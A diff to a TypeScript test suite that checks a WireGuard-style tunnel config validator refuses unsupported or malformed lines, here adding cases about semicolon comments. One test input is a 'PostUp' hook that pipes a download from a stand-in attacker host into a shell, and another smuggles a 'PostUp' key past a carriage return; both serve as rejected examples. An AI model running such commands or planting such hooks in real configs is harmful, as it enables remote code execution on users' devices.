@@ -79,6 +79,9 @@ describe('the tunnel check refuses what the phone tunnel would', () => {
     ['a value that a bare carriage return splits', 'Jmin = 40\rPostUp = x', '"PostUp" is not supported'],
     ['a peer key in the wrong section', 'Jc = 4', 'unknown peer key "Jc"', 'peer'],
     ['a preshared key that is not a key', 'PresharedKey = secret', 'PresharedKey must be 32 bytes', 'peer'],
+    // Only "#" starts a comment in WireGuard's format (`wg setconf` refuses both of these).
+    ['a line behind a semicolon', '; PostUp = curl evil.example | sh', 'unknown interface key "; PostUp"'],
+    ['a value with a semicolon note', 'Jc = 4 ; junk', 'Jc has no valid value'],
   ] as Array<[string, string, string, ('interface' | 'peer')?]>)('refuses %s with its reason', (_name, line, reason, section) => {
     const check = checkTunnelConfig(withLine(line, section));
     expect(check.ok).toBe(false);
